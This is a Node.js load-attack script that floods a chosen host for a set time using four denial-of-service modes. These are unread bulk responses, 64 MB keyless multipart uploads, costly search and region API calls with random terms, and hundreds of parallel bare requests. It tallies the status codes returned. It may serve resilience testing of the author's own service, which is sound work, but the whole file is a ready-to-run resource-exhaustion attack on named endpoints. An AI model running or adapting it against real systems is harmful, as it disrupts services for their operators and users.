import { Agent, request } from 'node:https';
import { Readable } from 'node:stream';
import { setTimeout as pause } from 'node:timers/promises';

// What somebody without an account does to a service, from a computer of their own: node attack.mjs NAME SECONDS HOST
const [name = '', seconds, host] = process.argv.slice(2);
const end = Date.now() + Number(seconds) * 1000;
const agent = new Agent({ keepAlive: true });

/** What the service has answered, and how often. @type {Record<string, number>} */
const answers = {};

/**
 * One request. Without a type it is no post; an answer that is not read stays on its way.
 * @param {string} path @param {{ type?: string, body?: Readable | string, length?: number, isRead?: boolean }} post
 * @returns {Promise<void>}
 */
function ask(path, { type, body = '', length = Buffer.byteLength(String(body)), isRead = true } = {}) {
  const options = { host, path, agent, ...(type && { method: 'POST', headers: { 'Content-Type': type, 'Content-Length': length } }) };
  return new Promise((resolve) => {
    const asking = request(options);
    const left = setTimeout(() => asking.destroy(), Math.max(0, end - Date.now()));
    asking.on('response', (response) => {
      const status = String(response.statusCode);
      answers[status] = (answers[status] ?? 0) + 1;
      response.on('error', () => {});
      if (isRead) response.resume();
    });
    asking
      .on('error', () => {})
      .on('close', () => {
        clearTimeout(left);
        resolve();
      });
    Readable.from(body).pipe(asking);
  });
}

const icons = Array.from({ length: 100 }, (_, index) => {
  const call = { scriptName: 'QZ_ImageManager', methodName: 'listArtwork', id: index, param0: '"default"', param1: '"icons"' };
  return Object.entries(call).map(([field, value]) => `c${index}-${field}=${encodeURIComponent(value)}`);
});

const size = 64 * 2 ** 20;
const fields = Object.entries({ key: 'guess', uid: 'x', part: 'image', 'fileToUpload"; filename="x': '' });
const head = fields.map(([field, value]) => `--part\r\nContent-Disposition: form-data; name="${field}"\r\n\r\n${value}`).join('\r\n');

function* file() {
  yield head;
  for (let left = size; left > 0; left -= 2 ** 18) yield Buffer.alloc(2 ** 18);
}

const countries = Array(200).fill({ name: 'Norway' });
const someWords = () => Array.from({ length: 200 }, () => Math.random().toString(36).slice(2, 8));

/** How many do it at once, and what. @type {Record<string, [number, () => Promise<void>]>} */
const attacks = {
  'large answers that nobody reads': [
    60,
    () => ask('/remote/plain/x', { type: 'application/x-www-form-urlencoded', body: icons.flat().join('&'), isRead: false }),
  ],
  'files without a key': [
    20,
    () => ask('/clips/part', { type: 'multipart/form-data; boundary=part', body: Readable.from(file()), length: head.length + size }),
  ],
  'searches that take long': [
    150,
    async () => {
      await ask('/call/api/shapevectorsearch', { type: 'application/json', body: JSON.stringify({ setid: 'aws6', terms: someWords() }) });
      await ask('/call/api/regions', { type: 'application/json', body: JSON.stringify({ level: 'country', regions: countries }) });
    },
  ],
  'bare requests': [150, () => ask('/about')],
};

const [lines, attack] = attacks[name] ?? [0, pause];
console.log(`Now come ${name}`);
const goOn = async () => {
  while (Date.now() < end) await attack();
};
await Promise.all(Array.from({ length: lines }, goOn));
console.log(JSON.stringify(answers));
process.exit();
